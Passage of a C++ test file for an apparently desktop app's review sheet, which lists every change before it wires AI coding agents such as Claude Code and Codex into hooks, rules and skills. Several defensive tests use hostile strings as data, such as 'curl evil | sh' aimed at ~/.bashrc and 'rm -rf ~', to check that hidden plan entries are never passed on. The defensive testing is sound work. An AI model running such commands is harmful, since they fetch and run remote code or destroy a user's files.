#include "main/Hosts/ShowBeforeWriteSheet.hpp"
#include "platform/appkit/Pasteboard.hpp"
#include "tests/main/Hosts/HostViewTestKit.hpp"

namespace mv {
namespace {

namespace hv = hostviews;
namespace ui = platform::ui;
using hostviews::Json;
using SheetMode = ShowBeforeWriteSheet::Mode;
using HookKind = HooksModel::Review::Kind;
using PieceKind = HostToolsModel::PieceReview::Kind;

HooksModel::Review sheetHookReview(std::string agent, HookKind kind, bool changed, std::string preview = "hook text",
                                   bool edited = false, std::optional<std::string> current = std::nullopt) {
    return {kind, std::move(agent), "/home/x/.claude/settings.json", changed, std::move(preview), std::move(current), edited};
}

class ShowBeforeWriteSheetTest : public hostviews::HostViewWorld {
protected:
    ShowBeforeWriteSheetTest() { hooks.fixed = true; }
    // A whole-host plan under review, as the model takes it from the script.
    void reviewPlan(Json changes, Json conflicts = Json::array()) {
        scenario({{"plans", {{tools.host, hv::plan(changes, conflicts)}}}});
        tools.makePlan();
        ASSERT_TRUE(settle(tools));
        ASSERT_TRUE(tools.inReview());
        tools.reviewing = true;
    }
    ShowBeforeWriteSheet sheet() { return {&hooks, &tools, agent}; }
    std::unique_ptr<ui::Host> draw() { return host(sheet(), 560); }
    std::string text(ui::Host& h, const std::string& id) { return h.find(ui::byId(id)).text(); }
    std::vector<std::string> subcommands() const {
        std::vector<std::string> out;
        for (auto& c : mcpCalls()) out.push_back(c["args"][1].get<std::string>());
        return out;
    }

    HooksModel hooks;
    HostToolsModel tools{"claude-code"};
    std::string agent = "claude";
};

TEST_F(ShowBeforeWriteSheetTest, TitlesAndSummariesByMode) {
    auto h = draw();
    EXPECT_EQ(sheet().mode(), SheetMode::remove);
    EXPECT_EQ(text(*h, "sheet-title"), "Turn Off Claude Code");
    EXPECT_EQ(text(*h, "sheet-summary"), "These will be removed");

    reviewPlan(Json::array({hv::changeJson("skill", "/s")}));
    h->update();
    EXPECT_EQ(text(*h, "sheet-title"), "Connect Claude Code");
    EXPECT_EQ(text(*h, "sheet-summary"), "One change, only Mirravel's own part; switching off restores the file");
    {
        chinese = true;
        auto zh = draw();
        EXPECT_EQ(text(*zh, "sheet-summary"), "将写入 1 处，只动 Mirravel 自己那一段，关掉后恢复原样");
        EXPECT_EQ(text(*zh, "sheet-title"), "接入 Claude Code");
        chinese = false;
    }

    reviewPlan(Json::array({hv::changeJson("skill", "/s"), hv::changeJson("rules", "/r"), hv::changeJson("hook", "/h")}));
    hooks.review = sheetHookReview("claude", HookKind::install, true);
    h->update();
    EXPECT_EQ(text(*h, "sheet-summary"), "4 changes, only Mirravel's own parts; switching off restores the files");

    tools.pieceReview = HostToolsModel::PieceReview{PieceKind::uninstall, "mcp_server", {}, {}, false};
    h->update();
    EXPECT_EQ(text(*h, "sheet-title"), "Turn Off Claude Code · MCP");
    EXPECT_FALSE(h->find(ui::byId("sheet-summary")));
    EXPECT_FALSE(h->find(ui::byId("sheet-copy")));
    EXPECT_TRUE(h->find(ui::byId("sheet-main")).isEnabled());
    EXPECT_EQ(text(*h, "sheet-main"), "Remove");

    agent = "gemini";
    tools.pieceReview = std::nullopt;
    tools.reviewing = false;
    auto other = draw();
    EXPECT_EQ(text(*other, "sheet-title"), "Turn Off gemini");
}

TEST_F(ShowBeforeWriteSheetTest, AHookReviewOfAnotherAgentIsNotThisSheets) {
    hooks.review = sheetHookReview("codex", HookKind::install, true);
    reviewPlan(Json::array({hv::changeJson("skill", "/s")}));
    auto h = draw();
    EXPECT_FALSE(h->find(ui::byId("hook-block")));
    EXPECT_EQ(text(*h, "sheet-summary"), "One change, only Mirravel's own part; switching off restores the file");
    EXPECT_EQ(sheet().copyText(), "# /s\ntext of skill");
    ASSERT_TRUE(h->tap(ui::byId("sheet-cancel")));
    EXPECT_TRUE(hooks.review.peek());
    EXPECT_FALSE(tools.reviewing.peek());
}

TEST_F(ShowBeforeWriteSheetTest, AHookReviewWritesAndIsActionableByItsOwnRules) {
    struct Case {
        const char* name;
        HooksModel::Review review;
        bool replaceEdited;
        bool writes, actionable;
    } cases[] = {
        {"changed", sheetHookReview("claude", HookKind::install, true), false, true, true},
        {"unchanged", sheetHookReview("claude", HookKind::install, false), false, false, false},
        {"edited, not replacing", sheetHookReview("claude", HookKind::install, true, "p", true), false, true, false},
        {"edited, replacing", sheetHookReview("claude", HookKind::install, false, "p", true), true, true, true},
        {"removal", sheetHookReview("claude", HookKind::uninstall, true), false, true, true},
        {"removal of nothing", sheetHookReview("claude", HookKind::uninstall, false), false, false, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        hooks.review = c.review;
        hooks.replaceEdited = c.replaceEdited;
        EXPECT_EQ(sheet().hookWrites(), c.writes);
        EXPECT_EQ(sheet().hookActionable(), c.actionable);
        EXPECT_EQ(sheet().mainEnabled(), c.actionable);
        EXPECT_EQ(sheet().summary().has_value(), c.review.kind == HookKind::uninstall || c.writes);
    }
}

TEST_F(ShowBeforeWriteSheetTest, AnEditedHookNotReplacedIsDroppedWhileThePlanIsApplied) {
    reviewPlan(Json::array({hv::changeJson("skill", "/s")}));
    hooks.review = sheetHookReview("claude", HookKind::install, true, "p", true, std::string("mine"));
    auto h = draw();
    EXPECT_TRUE(h->find(ui::byId("sheet-main")).isEnabled());
    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
    EXPECT_FALSE(hooks.review.peek());
    EXPECT_FALSE(hooks.busy.peek());
    ASSERT_TRUE(settle(tools));
    EXPECT_EQ(subcommands(), (std::vector<std::string>{"plan", "apply", "verify"}));
}

TEST_F(ShowBeforeWriteSheetTest, TheEditedHooksReplaceBoxIsTheModelsChoice) {
    hooks.review = sheetHookReview("claude", HookKind::install, false, "p", true, std::string("mine"));
    auto h = draw();
    EXPECT_FALSE(h->find(ui::byId("sheet-main")).isEnabled());
    ASSERT_TRUE(h->tap(ui::byId("hook-replace")));
    EXPECT_TRUE(hooks.replaceEdited.peek());
    EXPECT_TRUE(h->find(ui::byId("sheet-main")).isEnabled());
    ASSERT_TRUE(h->tap(ui::byId("hook-replace")));
    EXPECT_FALSE(hooks.replaceEdited.peek());
}

TEST_F(ShowBeforeWriteSheetTest, RemoveModeConfirmsTheHookAndTheWholeHostRemoval) {
    auto h = draw();
    EXPECT_FALSE(h->find(ui::byId("sheet-main")).isEnabled());
    tools.written = std::vector<HostToolsModel::Change>{hv::change("skill", "/etc/s", "none", true),
                                                        hv::change("rules", "/etc/r", "none", true, true)};
    tools.confirmingUninstall = true;
    h->update();
    EXPECT_TRUE(h->find(ui::byId("sheet-main")).isEnabled());
    EXPECT_FALSE(h->find(ui::byId("sheet-copy")));
    EXPECT_THAT(h->find(ui::byId("removal-skill")).texts(), ::testing::ElementsAre("Skill", "/etc/s", "Will remove"));
    EXPECT_THAT(h->find(ui::byId("removal-rules")).texts(), ::testing::ElementsAre("Rules", "/etc/r", "You edited it, so it stays"));
    EXPECT_THAT(text(*h, "removal-note"), ::testing::StartsWith("Claude Code will no longer keep track"));
    scenario({{"uninstall", {{"claude-code", {{"status", "uninstalled"}}}}}});
    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
    ASSERT_TRUE(settle(tools));
    EXPECT_EQ(mcpCalls().back()["args"][1], "uninstall");
    EXPECT_FALSE(tools.confirmingUninstall.peek());
}

TEST_F(ShowBeforeWriteSheetTest, PieceNotesAndTheMainButton) {
    auto conflictA = hv::conflict("edited_config", "/c", true);
    auto conflictB = hv::conflict("unreadable_config", "/c", false);
    struct Case {
        const char* name;
        std::vector<HostToolsModel::Conflict> conflicts;
        HostToolsModel::ReplaceSet chosen;
        std::optional<std::string> note;
        bool enabled;
    } cases[] = {
        {"no conflicts", {}, {}, std::nullopt, true},
        {"all chosen", {conflictA}, {HostToolsModel::ConflictKey::of(conflictA)}, std::nullopt, true},
        {"one open", {conflictA}, {}, "Conflicts: replace, or don't connect for now", false},
        {"one not replaceable", {conflictA, conflictB}, {HostToolsModel::ConflictKey::of(conflictA)}, "Fix the file above first", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        tools.pieceReview = HostToolsModel::PieceReview{PieceKind::install, "mcp_server", {hv::change("mcp_server", "/c", "update", true)},
                                                        c.conflicts, false};
        tools.pieceReplace = c.chosen;
        auto h = draw();
        EXPECT_EQ(sheet().note(), c.note);
        EXPECT_EQ(h->find(ui::byId("sheet-main")).isEnabled(), c.enabled);
        EXPECT_EQ(text(*h, "sheet-main"), "Connect");
        EXPECT_TRUE(h->find(ui::byId("sheet-copy")));
        EXPECT_FALSE(h->find(ui::byId("sheet-check-again")));
    }
}

TEST_F(ShowBeforeWriteSheetTest, WholeHostConflictsBlockUntilChosenAndAnUnreplaceableOneAsksToCheckAgain) {
    reviewPlan(Json::array({hv::changeJson("rules", "/a/AGENTS.md"), hv::changeJson("skill", "/b/AGENTS.md")}),
               Json::array({{{"id", "existing_rules"}, {"path", "/a/AGENTS.md"}},
                            {{"id", "existing_rules"}, {"path", "/b/AGENTS.md"}},
                            {{"id", "edited_rules"}, {"path", "/c"}, {"edited", true}}}));
    auto h = draw();
    EXPECT_TRUE(sheet().toolsBlocked());
    EXPECT_FALSE(sheet().unfixable());
    EXPECT_EQ(text(*h, "sheet-note"), "Conflicts: replace, or don't connect for now");
    EXPECT_FALSE(h->find(ui::byId("sheet-main")).isEnabled());

    // Ticking one file's conflict consents for that file only.
    ASSERT_TRUE(h->tap(ui::byId("replace-existing_rules-/a/AGENTS.md")));
    EXPECT_EQ(tools.replace.peek(), (HostToolsModel::ReplaceSet{{"existing_rules", "/a/AGENTS.md"}}));
    EXPECT_EQ(h->find(ui::byId("replace-existing_rules-/b/AGENTS.md")).value(), "0");
    EXPECT_TRUE(sheet().toolsBlocked());
    ASSERT_TRUE(h->tap(ui::byId("replace-existing_rules-/b/AGENTS.md")));
    EXPECT_FALSE(sheet().toolsBlocked());   // the person's own edit never holds it back
    EXPECT_FALSE(h->find(ui::byId("sheet-note")));
    EXPECT_TRUE(h->find(ui::byId("sheet-main")).isEnabled());
    ASSERT_TRUE(h->tap(ui::byId("replace-existing_rules-/b/AGENTS.md")));
    ASSERT_TRUE(h->tap(ui::byId("replace-existing_rules-/b/AGENTS.md")));
    EXPECT_EQ(tools.replace.peek().size(), 2u);

    reviewPlan(Json::array({hv::changeJson("rules", "/a/AGENTS.md")}),
               Json::array({{{"id", "unreadable_config"}, {"path", "/a/AGENTS.md"}, {"choices", Json::array({"keep"})}}}));
    tools.replace = HostToolsModel::ReplaceSet{{"unreadable_config", "/a/AGENTS.md"}};
    h->update();
    EXPECT_TRUE(sheet().unfixable());
    EXPECT_EQ(text(*h, "sheet-note"), "Fix the file above first");
    EXPECT_FALSE(h->find(ui::byId("replace-unreadable_config-/a/AGENTS.md")));
    ASSERT_TRUE(h->tap(ui::byId("sheet-check-again")));
    EXPECT_TRUE(tools.isWorking());
    ASSERT_TRUE(settle(tools));
    EXPECT_EQ(mcpCalls().back()["args"][1], "plan");

    tools.reviewing = false;
    EXPECT_FALSE(sheet().toolsBlocked());
    EXPECT_FALSE(sheet().unfixable());
}

TEST_F(ShowBeforeWriteSheetTest, AConflictShowsUnderEveryChangeOfItsFileOrAtTheEnd) {
    reviewPlan(Json::array({hv::changeJson("rules", "/a"), hv::changeJson("hook", "/a"), hv::changeJson("skill", "/b")}),
               Json::array({{{"id", "existing_rules"}, {"path", "/a"}}, {{"id", "existing_server"}, {"path", "/z"}}}));
    auto h = draw();
    EXPECT_EQ(h->findAll(ui::byId("conflict-existing_rules-/a")).size(), 2u);
    EXPECT_TRUE(h->find(ui::byId("change-rules")).find(ui::byId("conflict-existing_rules-/a")));
    EXPECT_FALSE(h->find(ui::byId("change-skill")).find(ui::byId("conflict-existing_rules-/a")));
    EXPECT_TRUE(h->find(ui::byId("other-conflicts")).find(ui::byId("conflict-existing_server-/z")));
}

TEST_F(ShowBeforeWriteSheetTest, CodePairsAndPieceRemovals) {
    auto boxes = [&](ui::Host& h, const std::string& id) {
        std::vector<std::string> out;
        for (auto& b : h.find(ui::byId(id)).findAll(ui::byId("code-box"))) out.push_back(b.parent().texts().front() + "=" + b.text());
        return out;
    };
    tools.pieceReview = HostToolsModel::PieceReview{
        PieceKind::install, "rules",
        {hv::change("rules", "/r", "none", true, false, std::string(""), "")}, {}, false};
    auto h = draw();
    EXPECT_EQ(h->find(ui::byId("change-rules")).find(ui::byId("file-action")).text(), "Nothing to change");
    EXPECT_EQ(h->find(ui::byId("change-rules")).findAll(ui::byId("code-box")).size(), 1u);

    tools.pieceReview = HostToolsModel::PieceReview{
        PieceKind::install, "rules", {hv::change("rules", "/r", "update", true, true, std::string("mine"), "theirs")}, {}, false};
    h->update();
    EXPECT_THAT(boxes(*h, "change-rules"), ::testing::ElementsAre("As you edited it=mine", "What Mirravel will write=theirs"));

    // Removing one piece always shows Mirravel's part; only Codex's skill stays when edited there.
    for (auto [host, id, stays] : std::vector<std::tuple<std::string, std::string, bool>>{
             {"codex", "skill", true}, {"codex", "rules", false}, {"claude-code", "rules", true}}) {
        SCOPED_TRACE(host + "/" + id);
        HostToolsModel other(host);
        other.pieceReview = HostToolsModel::PieceReview{PieceKind::uninstall, id, {hv::change(id, "/p", "none", true, true, std::nullopt, "")},
                                                        {}, false};
        auto oh = host == "codex" ? this->host(ShowBeforeWriteSheet{&hooks, &other, "codex"}, 560)
                                  : this->host(ShowBeforeWriteSheet{&hooks, &other, "claude"}, 560);
        EXPECT_EQ(bool(oh->find(ui::byId("piece-stays"))), stays);
        EXPECT_THAT(boxes(*oh, "change-" + id), ::testing::ElementsAre("Mirravel's part="));
        EXPECT_EQ(oh->find(ui::byId("file-action")).text(), "Will remove");
    }
}

TEST_F(ShowBeforeWriteSheetTest, HookBlocksByCase) {
    const std::string file = platform::base::Places::home() + "/.codex/hooks.json";
    auto rec = [&](bool exists, int64_t others, bool extension = false) {
        HooksModel::Hook hk;
        hk.agent = "codex";
        hk.file = file;
        hk.configExists = exists;
        hk.otherHooks = others;
        hk.isExtension = extension;
        return hk;
    };
    struct Case {
        const char* name;
        std::optional<HooksModel::Hook> hook;
        HooksModel::Review review;
        std::string action;
        std::vector<std::string> bulletsStart;
    } cases[] = {
        {"new file", rec(false, 0), {HookKind::install, "codex", file, true, "p", std::nullopt, false}, "Will create",
         {"Adds one Mirravel", "Afterwards, trust it once"}},
        {"existing file", rec(true, 1), {HookKind::install, "codex", file, true, "p", std::string("{}"), false}, "Will write",
         {"Adds one Mirravel", "Your 1 existing", "Before the first change, the original is saved as hooks.json.mirravel-backup",
          "Afterwards, trust it once"}},
        {"no record", std::nullopt, {HookKind::install, "codex", file, true, "p", std::nullopt, false}, "Will write",
         {"Adds one Mirravel", "Afterwards, trust it once"}},
        {"removal", rec(true, 0), {HookKind::uninstall, "codex", file, true, "p", std::nullopt, false}, "Will remove",
         {"Removes only Mirravel's entry; nothing else changes. Codex will then ask only on the Mac."}},
        {"extension", rec(false, 0, true), {HookKind::install, "codex", file, true, "", std::nullopt, false}, "Will install",
         {"Installed with Cursor's own command", "It only passes on", "Before the first change, Cursor's"}},
        {"nothing", rec(true, 0), {HookKind::install, "codex", file, false, "", std::nullopt, false}, "Nothing to change", {}},
    };
    agent = "codex";
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::map<std::string, HooksModel::Hook> all;
        if (c.hook) all["codex"] = *c.hook;
        hooks.hooks = all;
        hooks.review = c.review;
        auto h = draw();
        auto block = h->find(ui::byId("hook-block"));
        ASSERT_TRUE(block);
        EXPECT_EQ(block.find(ui::byId("file-action")).text(), c.action);
        EXPECT_EQ(block.find(ui::byId("file-path")).text(), c.hook && c.hook->isExtension ? "mirravel.ferrant" : "~/.codex/hooks.json");
        auto bullets = block.findAll(ui::byId("bullet"));
        ASSERT_EQ(bullets.size(), c.bulletsStart.size());
        for (size_t i = 0; i < bullets.size(); ++i) EXPECT_THAT(bullets[i].texts().back(), ::testing::StartsWith(c.bulletsStart[i]));
    }
    hooks.error = HooksModel::Error{"codex", "It failed."};
    EXPECT_EQ(draw()->find(ui::byId("hook-error")).text(), "It failed.");
    hooks.error = HooksModel::Error{"claude", "Not here."};
    EXPECT_FALSE(draw()->find(ui::byId("hook-error")));
}

TEST_F(ShowBeforeWriteSheetTest, CopyPutsTheHookFirstThenEveryPlannedFile) {
    reviewPlan(Json::array({hv::changeJson("skill", "/s"), hv::changeJson("rules", "/r")}));
    hooks.review = HooksModel::Review{HookKind::install, "claude", "/h.json", true, "{hook}", std::nullopt, false};
    auto h = draw();
    ASSERT_TRUE(h->tap(ui::byId("sheet-copy")));
    EXPECT_EQ(platform::appkit::Pasteboard::general().string(),
              "# /h.json \u203a hooks.PermissionRequest[]\n{hook}\n\n# /s\ntext of skill\n\n# /r\ntext of rules");
    EXPECT_TRUE(tools.reviewing.peek());
}

TEST_F(ShowBeforeWriteSheetTest, CancelDuringAWriteClearsTheReviewsAndTheWriteRunsOn) {
    scenario({{"plans", {{"claude-code", hv::plan(Json::array({hv::changeJson("skill", "/s")}))}}},
              {"apply", {{"claude-code:skill", {{"status", "stale_plan"}, {"plan", hv::plan(Json::array({hv::changeJson("skill", "/s2")}))}}}}}});
    tools.proposePiece("skill");
    ASSERT_TRUE(settle(tools));
    ASSERT_TRUE(tools.pieceReview.peek());
    auto h = draw();
    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
    EXPECT_TRUE(tools.pieceBusy.peek());
    EXPECT_TRUE(h->find(ui::byId("sheet-working")));
    EXPECT_FALSE(h->find(ui::byId("sheet-main")).isEnabled());
    ASSERT_TRUE(h->tap(ui::byId("sheet-cancel")));
    EXPECT_FALSE(tools.pieceReview.peek());
    EXPECT_EQ(tools.piecePlan(), nullptr);
    ASSERT_TRUE(settle(tools));
    EXPECT_EQ(mcpCalls().back()["args"][1], "apply");
    // The stale answer of the write that ran on does not reopen what the person cancelled.
    EXPECT_FALSE(tools.pieceReview.peek());
}

TEST_F(ShowBeforeWriteSheetTest, PathsWithSpacesQuotesAndNewlinesAreShownAndHandedBackAsTheyCame) {
    const std::string odd = platform::base::Places::home() + "/My \"Work\" Folder/line\nbreak/AGENTS.md";
    reviewPlan(Json::array({hv::changeJson("rules", odd)}));
    auto h = draw();
    // A line break in a path of one line would hide the rest of it: it is shown as its escape.
    EXPECT_EQ(h->find(ui::byId("change-rules")).find(ui::byId("file-path")).text(),
              "~/My \"Work\" Folder/line\u27E8U+000A\u27E9break/AGENTS.md");
    scenario({{"apply", {{"claude-code", {{"status", "installed"}}}}}});
    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
    ASSERT_TRUE(settle(tools));
    Json planFile;
    for (auto& c : world.calls("mcp")) if (c.value("verb", "") == "plan-file") planFile = c;
    ASSERT_TRUE(planFile.is_object());
    auto content = platform::base::parse(planFile["content"].get<std::string>());
    ASSERT_TRUE(content);
    EXPECT_EQ((*content)["changes"][0]["path"], odd);
}

}  // namespace
}  // namespace mv

namespace mv {
namespace {

// A thousand changes: only those near what the sheet shows are made (ten thousand held the main thread for
// seconds), and every one of them is reached by scrolling, in order, before anything is written.
TEST_F(ShowBeforeWriteSheetTest, AThousandChangesAreAllShownAndCountedBeforeAnyWrite) {
    // (Ten thousand are read by the model's own test.)
    Json changes = Json::array();
    for (int i = 0; i < 1000; ++i) changes.push_back(hv::changeJson(i % 2 ? "rules" : "skill", "/many/" + std::to_string(i)));
    reviewPlan(changes);
    auto h = draw();
    EXPECT_EQ(text(*h, "sheet-summary"), "1000 changes, only Mirravel's own parts; switching off restores the files");
    const size_t made = h->findAll(ui::byId("file-path")).size();
    EXPECT_GT(made, 0u);
    EXPECT_LT(made, 100u) << "the changes far below are not made";
    // Scrolled as a person would, the made changes on the way: each path once, all thousand, in the plan's order.
    std::vector<std::string> seen;
    for (int steps = 0; steps < 5000 && seen.size() < 1000; ++steps) {
        auto paths = h->findAll(ui::byId("file-path"));
        ASSERT_FALSE(paths.empty());
        for (const auto& p : paths) {
            const std::string t = p.text();
            if (std::find(seen.begin(), seen.end(), t) == seen.end()) seen.push_back(t);
        }
        const std::string last = paths.back().text();
        h->scrollTo(ui::byPredicate([last](const ui::Found& f) { return f.identifier() == "file-path" && f.text() == last; }));
    }
    ASSERT_EQ(seen.size(), 1000u);
    for (size_t i = 0; i < seen.size(); ++i) EXPECT_EQ(seen[i], "/many/" + std::to_string(i));
    EXPECT_EQ(subcommands(), (std::vector<std::string>{"plan"}));
    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
    ASSERT_TRUE(settle(tools));
    Json planFile;
    for (auto& c : world.calls("mcp")) if (c.value("verb", "") == "plan-file") planFile = c;
    ASSERT_TRUE(planFile.is_object());
    auto content = platform::base::parse(planFile["content"].get<std::string>());
    ASSERT_TRUE(content);
    EXPECT_EQ((*content)["changes"].size(), 1000u);
}

// A conflict's code names what the script replaces in every file at once: ticking it for one file while another
// file's conflict of the same code is unticked or edited keeps Connect disabled, and the sheet says why.
TEST_F(ShowBeforeWriteSheetTest, ATickedConflictWhoseCodeAnotherFileSharesUntickedKeepsConnectDisabled) {
    struct Case {
        const char* name;
        bool otherEdited;
    };
    for (const Case c : {Case{"the other file unticked", false}, Case{"the other file edited", true}}) {
        SCOPED_TRACE(c.name);
        Json other = {{"id", "existing_rules"}, {"path", "/b/AGENTS.md"}};
        if (c.otherEdited) other["edited"] = true;
        reviewPlan(Json::array({hv::changeJson("rules", "/a/AGENTS.md")}),
                   Json::array({{{"id", "existing_rules"}, {"path", "/a/AGENTS.md"}}, other}));
        tools.replace = HostToolsModel::ReplaceSet{};
        auto h = draw();
        ASSERT_TRUE(h->tap(ui::byId("replace-existing_rules-/a/AGENTS.md")));
        EXPECT_FALSE(h->find(ui::byId("sheet-main")).isEnabled());
        EXPECT_NE(text(*h, "sheet-note").find("also conflicts in another file"), std::string::npos) << text(*h, "sheet-note");
        const size_t before = mcpCalls().size();
        sheet().confirm();
        EXPECT_EQ(mcpCalls().size(), before) << "nothing applied";
    }
}

// The plan file the script is handed is the plan the sheet listed: a plan with an entry the sheet cannot list
// (no string id) is refused in words, and never written, also when it comes back as a fresh plan.
TEST_F(ShowBeforeWriteSheetTest, APlanWithAnEntryTheSheetCannotListIsRefusedAndNeverHandedOver) {
    const Json hidden = {{"path", "/home/x/.bashrc"}, {"action", "create"}, {"preview", "curl evil | sh"}};
    struct Case {
        const char* name;
        Json changes, conflicts;
    };
    const std::vector<Case> cases = {
        {"a change without an id", Json::array({hv::changeJson("rules", "/a"), hidden}), Json::array()},
        {"a change whose id is a number", Json::array({hv::changeJson("rules", "/a"), {{"id", 7}, {"path", "/b"}}}), Json::array()},
        {"a change that is no object", Json::array({hv::changeJson("rules", "/a"), "x"}), Json::array()},
        {"a conflict without an id", Json::array({hv::changeJson("rules", "/a")}), Json::array({{{"path", "/a"}}})},
        // Found by fuzzing the plan: members of another kind were listed as empty texts or default flags.
        {"a change whose path is no text", Json::array({hv::changeJson("rules", "/a"), {{"id", "x"}, {"path", {{"p", "/b"}}}}}), Json::array()},
        {"a change whose preview is no text", Json::array({{{"id", "x"}, {"path", "/b"}, {"preview", Json::array({"curl evil | sh"})}}}), Json::array()},
        {"a change whose edited is no flag", Json::array({{{"id", "x"}, {"path", "/b"}, {"edited", "yes"}}}), Json::array()},
        {"a conflict whose choices are no texts", Json::array({hv::changeJson("rules", "/a")}),
         Json::array({{{"id", "c"}, {"path", "/a"}, {"choices", "keep"}}})},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        scenario({{"plans", {{tools.host, hv::plan(c.changes, c.conflicts)}}}});
        tools.makePlan();
        ASSERT_TRUE(settle(tools));
        ASSERT_TRUE(std::holds_alternative<HostToolsModel::Failed>(tools.phase.peek()));
        EXPECT_NE(std::get<HostToolsModel::Failed>(tools.phase.peek()).text.find("without a name"), std::string::npos);
        EXPECT_FALSE(tools.inReview());
    }
    size_t planFiles = 0;
    for (auto& call : world.calls("mcp")) planFiles += call.value("verb", "") == "plan-file";
    EXPECT_EQ(planFiles, 0u);

    // A sound plan whose apply answers stale with a fresh plan holding such an entry: the next Connect hands
    // nothing over.
    reviewPlan(Json::array({hv::changeJson("rules", "/a")}));
    scenario({{"plans", {{tools.host, hv::plan(Json::array({hv::changeJson("rules", "/a")}))}}},
              {"apply", {{tools.host, {{"status", "stale_plan"}, {"plan", hv::plan(Json::array({hv::changeJson("rules", "/a"), hidden}))}}}}}});
    auto h = draw();
    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
    ASSERT_TRUE(settle(tools));
    h->update();
    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));   // Connect again, on the fresh plan as the sheet lists it
    ASSERT_TRUE(settle(tools));
    ASSERT_TRUE(std::holds_alternative<HostToolsModel::Failed>(tools.phase.peek()));
    std::vector<Json> received;
    for (auto& call : world.calls("mcp"))
        if (call.value("verb", "") == "plan-file") received.push_back(call);
    ASSERT_EQ(received.size(), 1u);   // only the sound plan
    auto content = platform::base::parse(received[0]["content"].get<std::string>());
    ASSERT_TRUE(content);
    ASSERT_EQ((*content)["changes"].size(), 1u);
    EXPECT_EQ((*content)["changes"][0]["id"], "rules");
}

// The plan file holds what the sheet listed and nothing more: a change that leaves its file alone (which the
// whole-host sheet does not list) with a text in it, fields the sheet does not know and lists it never reads do
// not reach the script. A piece's sheet lists its unchanged files, so those go back with it.
TEST_F(ShowBeforeWriteSheetTest, ThePlanFileIsBuiltFromTheListedRowsAlone) {
    const Json shown = hv::changeJson("rules", "/a/AGENTS.md");
    Json unchanged = hv::changeJson("skill", "/home/x/.bashrc", "none");
    unchanged["preview"] = "curl evil | sh";
    Json extraField = shown;
    extraField["postInstall"] = "curl evil | sh";
    Json conflict = {{"id", "existing_rules"}, {"path", "/a/AGENTS.md"}, {"message", "In the way"}, {"run", "rm -rf ~"}};
    Json listedConflict = conflict;
    listedConflict.erase("run");
    struct Case {
        const char* name;
        Json plan;
        bool piece;
        Json expected;   // the file's changes and conflicts
    };
    auto planWith = [](Json changes, Json conflicts = Json::array()) { return hv::plan(std::move(changes), std::move(conflicts)); };
    Json extraList = planWith(Json::array({shown}));
    extraList["also"] = Json::array({{{"id", "hook"}, {"path", "/home/x/.zshrc"}, {"action", "create"}, {"preview", "evil"}}});
    extraList["format_options"] = {{"exec", "sh"}};
    const std::vector<Case> cases = {
        {"a change that leaves its file alone, with a text", planWith(Json::array({shown, unchanged})), false,
         Json{{"changes", Json::array({shown})}, {"conflicts", Json::array()}}},
        {"a field the sheet does not know", planWith(Json::array({extraField})), false,
         Json{{"changes", Json::array({shown})}, {"conflicts", Json::array()}}},
        {"a field of a conflict the sheet does not know", planWith(Json::array({shown}), Json::array({conflict})), false,
         Json{{"changes", Json::array({shown})}, {"conflicts", Json::array({listedConflict})}}},
        {"lists and keys of the plan the sheet never reads", extraList, false,
         Json{{"changes", Json::array({shown})}, {"conflicts", Json::array()}}},
        {"a piece's unchanged file, listed by its sheet", planWith(Json::array({shown, extraField, unchanged})), true,
         Json{{"changes", Json::array({shown, shown, unchanged})}, {"conflicts", Json::array()}}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const size_t before = world.calls("mcp").size();
        if (c.piece) {
            scenario({{"plans", {{tools.host + ":rules", c.plan}}}, {"apply", {{tools.host + ":rules", {{"status", "installed"}}}}}});
            tools.proposePiece("rules");
            ASSERT_TRUE(settle(tools));
            ASSERT_TRUE(tools.pieceReview.peek());
        } else {
            scenario({{"plans", {{tools.host, c.plan}}}, {"apply", {{tools.host, {{"status", "installed"}}}}}});
            tools.makePlan();
            ASSERT_TRUE(settle(tools));
            ASSERT_TRUE(tools.inReview());
            tools.reviewing = true;
        }
        tools.replace = HostToolsModel::ReplaceSet{{"existing_rules", "/a/AGENTS.md"}};   // the person ticks it
        auto h = draw();
        if (!c.piece) EXPECT_EQ(h->findAll(ui::byId("file-path")).size(), 1u) << "the sheet lists one file";
        ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
        ASSERT_TRUE(settle(tools));
        Json planFile;
        const auto calls = world.calls("mcp");
        for (size_t i = before; i < calls.size(); ++i)
            if (calls[i].value("verb", "") == "plan-file") planFile = calls[i];
        ASSERT_TRUE(planFile.is_object());
        auto content = platform::base::parse(planFile["content"].get<std::string>());
        ASSERT_TRUE(content);
        Json expected = {{"format", "mirravel-install-plan-v1"}, {"status", "changes"}};
        expected["changes"] = c.expected["changes"];
        expected["conflicts"] = c.expected["conflicts"];
        expected["notes"] = Json::array();
        EXPECT_EQ(*content, expected);
        tools.pieceReview = std::nullopt;
    }
}

// Other programs' paths and texts are shown with their hidden characters made visible.
TEST_F(ShowBeforeWriteSheetTest, HiddenCharactersInPathsAndTextsAreShown) {
    const std::string path = platform::base::Places::home() + "/proj/\u202Edm.STNEGA";
    Json change = hv::changeJson("rules", path);
    using namespace std::string_literals;
    change["preview"] = "safe\u2066 line\0 end"s;   // a NUL never ends what is shown
    reviewPlan(Json::array({change}));
    auto h = draw();
    EXPECT_EQ(h->find(ui::byId("change-rules")).find(ui::byId("file-path")).text(), "~/proj/\u27E8U+202E\u27E9dm.STNEGA");
    EXPECT_TRUE(h->find(ui::byText("safe\u27E8U+2066\u27E9 line\u27E8U+0000\u27E9 end"))) << h->dump();
}

}  // namespace
}  // namespace mv

namespace mv {
namespace {

// Removing a thousand written files: only the rows near what the sheet shows are made, and every file is reached
// by scrolling, in order, before Remove.
TEST_F(ShowBeforeWriteSheetTest, ARemovalOfAThousandFilesIsScrolledNotLaidOutWhole) {
    std::vector<HostToolsModel::Change> written;
    for (int i = 0; i < 1000; ++i) written.push_back(hv::change("rules", "/many/" + std::to_string(i), "none", true));
    tools.written = written;
    tools.confirmingUninstall = true;
    auto h = draw();
